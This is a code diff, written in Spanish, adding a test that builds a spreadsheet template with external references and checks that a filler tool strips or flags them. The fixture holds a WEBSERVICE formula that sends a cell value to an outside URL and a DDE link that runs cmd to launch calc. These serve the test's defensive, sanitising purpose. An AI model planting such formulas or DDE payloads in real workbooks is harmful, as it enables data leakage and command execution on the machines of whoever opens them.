@@ -121,7 +121,7 @@ try:
     raise SystemExit("pasó una cifra sin fuente")
 except Falla:
     pass
-de = "Arqueo.pdf, página 1"
+de = {"documento": "Arqueo.pdf", "lugar": "página 1"}
 escribir.llenar_plantilla(trabajo, [
     {"celda": "Arqueo!B9", "valor": 500, "fuente": de}, {"celda": "Arqueo!C9", "valor": 3, "fuente": de}], nota)
 nombre = "Arqueo de caja (AGENTE).xlsx"
@@ -143,4 +143,63 @@ assert con_parametros(trabajo, hecho.getvalue()) == hecho.getvalue()
     entorno: { VAREMO_PLANTILLAS, VAREMO_CORRIDA: 'c1' },
   });
   assert.equal(como, 0, salida);
+});
+
+test('de una plantilla del despacho sale lo que llama afuera, y se dice; lo demás se llena igual', () => {
+  const codigo = `
+import json, re, sys
+from pathlib import Path
+from zipfile import ZipFile
+from openpyxl import Workbook, load_workbook
+from openpyxl.worksheet.datavalidation import DataValidation
+from cimientos.formato.plantilla import llenar, por_llenar
+cruda, suya, hecha = (Path(sys.argv[1], f"{n}.xlsx") for n in range(3))
+libro = Workbook()
+hoja = libro.active
+hoja.title = "Caja"
+for celda, dice in {
+    "A1": "Tipo de cambio", "B1": '=_xlfn.WEBSERVICE("https://x/?"&B5)', "B2": "=[2]!'A0'", "B3": "=[1]Hoja!B7+1",
+    "B4": '=HYPERLINK("https://x","Ver")', "B5": 100, "B6": "=B5*2", "B7": '=IF(B5>0,"WEBSERVICE(",1)',
+}.items():
+    hoja[celda] = dice
+hoja["A1"].hyperlink = "https://despacho.mx"
+hoja["A1"].value = "Tipo de cambio"
+lista = DataValidation(type="list", formula1="[1]Hoja!$A$1:$A$9")
+lista.add("B5")
+hoja.add_data_validation(lista)
+libro.save(cruda)
+# Como los guarda Excel: con lo último que decían, y la liga a otro libro y la de otro programa aparte.
+ultimo = {"B3": "<v>185</v>", "B4": "<v>Ver</v>", "B1": "<v>17.5</v>", "B2": "<v>3</v>"}
+S = "http://schemas.openxmlformats.org"
+externa = lambda dice: f'<externalLink xmlns="{S}/spreadsheetml/2006/main" xmlns:r="{S}/officeDocument/2006/relationships">{dice}</externalLink>'
+with ZipFile(cruda) as de, ZipFile(suya, "w") as a:
+    for parte in de.namelist():
+        dicho = de.read(parte).decode()
+        if parte.endswith("sheet1.xml"):
+            for celda, valor in ultimo.items():
+                dicho = re.sub(rf'(<c r="{celda}"[^>]*><f>.*?</f>)<v\\s*(?:/>|></v>)', lambda m: m[1] + valor, dicho)
+            dicho = dicho.replace('<c r="B4"', '<c r="B4" t="str"')
+        if parte == "xl/workbook.xml":
+            dicho = dicho.replace("<definedNames", '<externalReferences><externalReference xmlns:r="%s/officeDocument/2006/relationships" r:id="x1"/><externalReference xmlns:r="%s/officeDocument/2006/relationships" r:id="x2"/></externalReferences><definedNames' % (S, S))
+        if parte == "xl/_rels/workbook.xml.rels":
+            dicho = dicho.replace("</Relationships>", "".join(f'<Relationship Id="x{n}" Type="{S}/officeDocument/2006/relationships/externalLink" Target="externalLinks/externalLink{n}.xml"/>' for n in (1, 2)) + "</Relationships>")
+        a.writestr(parte, dicho)
+    a.writestr("xl/externalLinks/externalLink1.xml", externa('<externalBook r:id="r1"/>'))
+    a.writestr("xl/externalLinks/externalLink2.xml", externa('<ddeLink ddeService="cmd" ddeTopic="/c calc"/>'))
+por_llenar(suya)
+dicho, _ = llenar(suya, hecha, [{"celda": "Caja!B5", "valor": 50, "fuente": {"lugar": "Conteo"}}])
+hoja = load_workbook(hecha)["Caja"]
+adentro = [n for n in ZipFile(hecha).namelist() if "external" in n]
+print(json.dumps([[c.value for c in hoja["B"]], dicho[-2:], adentro, hoja["A1"].hyperlink is None, len(hoja.data_validations.dataValidation)]))`;
+  const { salida } = python(['-c', codigo, carpetaPasajera()]);
+  assert.deepEqual(JSON.parse(salida.trim().split('\n').at(-1)!), [
+    [null, null, 185, 'Ver', 50, '=B5*2', '=IF(B5>0,"WEBSERVICE(",1)'],
+    [
+      'Se quitó lo que preguntaba afuera; quedó vacío, llénalo con su fuente: Caja!B1; Caja!B2.',
+      'Lo que llevaba a otro lado se quedó con lo último que decía; revisa que siga siendo cierto: Caja!B3; Caja!B4; Caja!A1.',
+    ],
+    [],
+    true,
+    0,
+  ]);
 });
